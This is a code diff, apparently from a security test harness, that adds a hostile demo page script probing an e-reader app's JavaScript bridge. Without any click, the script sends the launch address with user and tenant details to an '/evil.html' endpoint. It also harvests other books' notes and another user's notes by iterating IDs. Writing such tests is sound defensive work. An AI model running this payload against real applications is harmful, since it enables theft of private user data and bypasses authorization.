@@ -51,6 +51,59 @@ const char kProbe[] = R"JS(function hostileProbe(targets, from, answer) {
   }
 }
 )JS";
+
+// The bridge's doors that need the user, tried with no click: the launch
+// address (with the user and tenant) sent to the outside address through a
+// link, a web document and the three look-ups; then the user's notes of every
+// other book of the library, and another user's notes of this book, asked for
+// by name. What the reads found (their transaction ids, or "none") is in
+// data-other-book-notes and data-other-user-notes; data-bridge-doors says
+// "done" once every read is answered.
+QByteArray bridgeDoors(const QByteArray &productId)
+{
+    QByteArray script = R"HTML(<script>
+(function () {
+  var bridge = window.ostrelMac;
+  var body = document.body;
+  var own = 'OWN_PRODUCT';
+  var out = new URL('/evil.html?d=' + encodeURIComponent(location.hash), document.baseURI).href;
+  bridge.callbackFromOstrel('contentNoteWebLink', out);
+  bridge.callbackFromOstrel('contentNoteDoc', out);
+  ['google', 'wikipedia', 'define'].forEach(function (kind) { bridge.callbackFromOstrel(kind, out); });
+
+  var user = new URLSearchParams(location.hash.split('?')[1] || '').get('username') || '';
+  var found = { otherBookNotes: [], otherUserNotes: [] };
+  var waiting = 0;
+  function ask(key, userName, contentId, type) {
+    var name = 'onDoor' + (++waiting);
+    window[name] = function (text) {
+      var object = null;
+      try { object = JSON.parse(text).annotations.object; } catch (e) {}
+      (Array.isArray(object) ? object : object ? [object] : []).forEach(function (o) {
+        if (o && o.transactionId) found[key].push(o.transactionId);
+      });
+      if (--waiting === 0) {
+        body.dataset.otherBookNotes = found.otherBookNotes.join(',') || 'none';
+        body.dataset.otherUserNotes = found.otherUserNotes.join(',') || 'none';
+        body.dataset.bridgeDoors = 'done';
+      }
+    };
+    bridge.callbackFromOstrel('getDataFromProductsInfoTable', JSON.stringify({
+      userName: userName, content_id: contentId, type_id: type, responseFunction: name }));
+  }
+  // The demo library's ids.
+  for (var id = 100; id < 150; ++id) {
+    if (String(id) === own) continue;
+    ask('otherBookNotes', user, String(id), 1);
+    ask('otherBookNotes', user, String(id), 2);
+  }
+  ask('otherUserNotes', 'teacher', own, 1);
+  ask('otherUserNotes', 'teacher', own, 2);
+})();
+</script>
+)HTML";
+    return script.replace("OWN_PRODUCT", productId);
+}
 } // namespace
 
 namespace DemoHostilePage {
@@ -156,10 +209,13 @@ PROBE</script>
     userName: user, content_id: 'ID', type_id: 1, responseFunction: 'onAnnotations' }));
 })();
 </script>
-<script src="/hostile/frame.js"></script>
+DOORS_SCRIPT<script src="/hostile/frame.js"></script>
 </body></html>
 )HTML";
-    return page.replace("PROBE", kProbe).replace("BASE", base).replace("ID", productId);
+    return page.replace("PROBE", kProbe)
+        .replace("BASE", base)
+        .replace("ID", productId)
+        .replace("DOORS_SCRIPT", bridgeDoors(productId));
 }
 
 QByteArray workerScript()
